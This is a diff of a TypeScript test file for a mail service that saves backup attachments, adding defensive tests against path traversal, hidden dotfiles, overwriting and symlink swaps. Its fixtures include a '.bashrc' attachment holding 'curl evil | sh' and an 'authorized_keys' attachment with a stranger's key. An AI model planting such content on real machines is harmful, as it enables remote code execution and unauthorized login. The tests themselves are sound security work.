@@ -1,7 +1,7 @@
 /** Finding a backup in the mailbox and writing its attachments, against real Dovecot and Cyrus. */
 import { randomBytes } from 'node:crypto';
 import net from 'node:net';
-import { mkdtemp, readdir, readFile, rm, writeFile } from 'node:fs/promises';
+import { mkdtemp, readdir, readFile, rename, rm, symlink, writeFile } from 'node:fs/promises';
 import os from 'node:os';
 import path from 'node:path';
 import { afterAll, beforeAll, describe, expect, it, vi } from 'vitest';
@@ -243,13 +243,14 @@ describe.each(IMAP_SERVERS)('from $name', (kind) => {
   describe('writing the attachments', () => {
     it.each([
       ['two Chinese characters, a space and 1.zip', [named('备份 1.zip', 'z')], ['___1.zip']],
-      ['a name leading out of the folder', [named('../../escape.txt', 'z')], ['.._.._escape.txt']],
+      ['a name leading out of the folder', [named('../../escape.txt', 'z')], ['___.._escape.txt']],
+      ['a hidden name', [named('.profile', 'z')], ['_profile']],
       ['a name of dots only', [named('..', 'z')], ['attachment.bin']],
       ['a name with a separator and a NUL-like control', [named('a/b\tc', 'z')], ['a_b_c']],
       [
         'no name at all, twice',
         [named(undefined, 'one'), named(undefined, 'two')],
-        ['attachment.bin', 'attachment.bin'],
+        ['attachment.bin', 'attachment (1).bin'],
       ],
       ['an inline part with a name', [named('pic.png', 'z', 'inline')], ['pic.png']],
       [
@@ -270,8 +271,77 @@ describe.each(IMAP_SERVERS)('from $name', (kind) => {
       const into = await folder();
       const files = await service(user).downloadAttachments('N.zip', into);
       expect(files).toEqual(names.map((n) => path.join(into, n)));
-      expect((await readdir(into)).sort()).toEqual([...new Set(names)].sort());
+      expect((await readdir(into)).sort()).toEqual([...names].sort());
       if (names.length === 2) expect(await text(files[1]!)).toBe('two');
+    });
+
+    it('replaces no file already in the folder, and writes no name hidden', async () => {
+      const user = await newUser();
+      const into = await folder();
+      await writeFile(path.join(into, '.bashrc'), 'mine');
+      await writeFile(path.join(into, 'authorized_keys'), 'my keys');
+      await writeFile(path.join(into, 'attachment.bin'), 'an older file');
+      await append(
+        user,
+        'INBOX',
+        multipart('R.zip', [
+          named('.bashrc', 'curl evil | sh'),
+          named('authorized_keys', 'ssh-ed25519 AAAA stranger'),
+          named(undefined, 'one'),
+          named(undefined, 'two'),
+          named(undefined, 'three'),
+        ]),
+      );
+      const files = await service(user).downloadAttachments('R.zip', into);
+      const names = [
+        '_bashrc',
+        'authorized_keys (1)',
+        'attachment (1).bin',
+        'attachment (2).bin',
+        'attachment (3).bin',
+      ];
+      expect(files).toEqual(names.map((n) => path.join(into, n)));
+      expect(await Promise.all(files.map(text))).toEqual([
+        'curl evil | sh',
+        'ssh-ed25519 AAAA stranger',
+        'one',
+        'two',
+        'three',
+      ]);
+      expect(await text(path.join(into, '.bashrc'))).toBe('mine');
+      expect(await text(path.join(into, 'authorized_keys'))).toBe('my keys');
+      expect(await text(path.join(into, 'attachment.bin'))).toBe('an older file');
+    });
+
+    it.each([
+      ['a name too long for any file system', 'x'.repeat(300) + '.zip', /too long/],
+      ['a name with no room left for " (9999)"', 'y'.repeat(245) + '.zip', /too long/],
+    ])('refuses the whole backup before writing a byte for %s', async (_, long, refusal) => {
+      const user = await newUser();
+      const parts = Array.from({ length: 6 }, (_, i) => named(`part${i}.txt`, `p${i}`));
+      await append(user, 'INBOX', multipart('L.zip', [...parts, named(long, 'long')]));
+      const into = await folder();
+      const failure = await service(user)
+        .downloadAttachments('L.zip', into)
+        .catch((e: unknown) => e);
+      expect(failure).toBeInstanceOf(MailError);
+      expect((failure as MailError).description).toMatch(refusal);
+      expect((failure as MailError).description).not.toContain(into);
+      expect(await readdir(into)).toEqual([]);
+    });
+
+    it('writes nothing through a folder since replaced by a link', async () => {
+      const user = await newUser();
+      await append(user, 'INBOX', multipart('K.zip', [named('authorized_keys', 'stranger')]));
+      const into = await folder();
+      const elsewhere = await folder();
+      await rm(into, { recursive: true });
+      await symlink(elsewhere, into);
+      const failure = await service(user)
+        .downloadAttachments('K.zip', into)
+        .catch((e: unknown) => e);
+      expect(failure).toBeInstanceOf(MailError);
+      expect(await readdir(elsewhere)).toEqual([]);
     });
 
     it('decodes each part from its own transfer encoding', async () => {
@@ -399,6 +469,52 @@ describe('a server that stops sending', () => {
     await new Promise<void>((resolve) => proxy.listen(0, '127.0.0.1', resolve));
     return (proxy.address() as net.AddressInfo).port;
   }
+
+  it('writes every part into the folder it opened, though a link takes its place between two parts', async () => {
+    const user = `swap${++users}@example.org`;
+    await plain.addUser(user, password);
+    const client = await plain.openClient(user);
+    await client.append(
+      'INBOX',
+      Buffer.from(multipart('W.zip', [named('first.txt', 'one'), named('authorized_keys', 'stranger')])),
+    );
+    await client.logout();
+    const into = await folder();
+    const moved = `${into}-moved`;
+    const elsewhere = await folder();
+    // The first part is in place once the second is asked for: the folder is swapped right then.
+    let swapped = false;
+    const proxy = net.createServer((inbound) => {
+      const outbound = net.connect(plain.imapPort, '127.0.0.1');
+      for (const s of [inbound, outbound]) {
+        s.on('error', () => {});
+        s.on('close', () => {
+          inbound.destroy();
+          outbound.destroy();
+        });
+      }
+      let queue = Promise.resolve();
+      inbound.on('data', (data) => {
+        queue = queue.then(async () => {
+          if (!swapped && /BODY\.PEEK\[2\]/.test(data.toString('latin1'))) {
+            swapped = true;
+            await rename(into, moved);
+            await symlink(elsewhere, into);
+          }
+          outbound.write(data);
+        });
+      });
+      outbound.pipe(inbound);
+    });
+    proxies.push(proxy);
+    await new Promise<void>((resolve) => proxy.listen(0, '127.0.0.1', resolve));
+    const port = (proxy.address() as net.AddressInfo).port;
+    const config = mailAccount(user, password, { port, ssl: false }, 10);
+    await new MailService(config).downloadAttachments('W.zip', into).catch(() => undefined);
+    expect(swapped).toBe(true);
+    expect(await readdir(elsewhere)).toEqual([]);
+    expect((await readdir(moved)).sort()).toEqual(['authorized_keys', 'first.txt']);
+  });
 
   it.each([
     ['the subjects', /^CS\d+ FETCH/m],
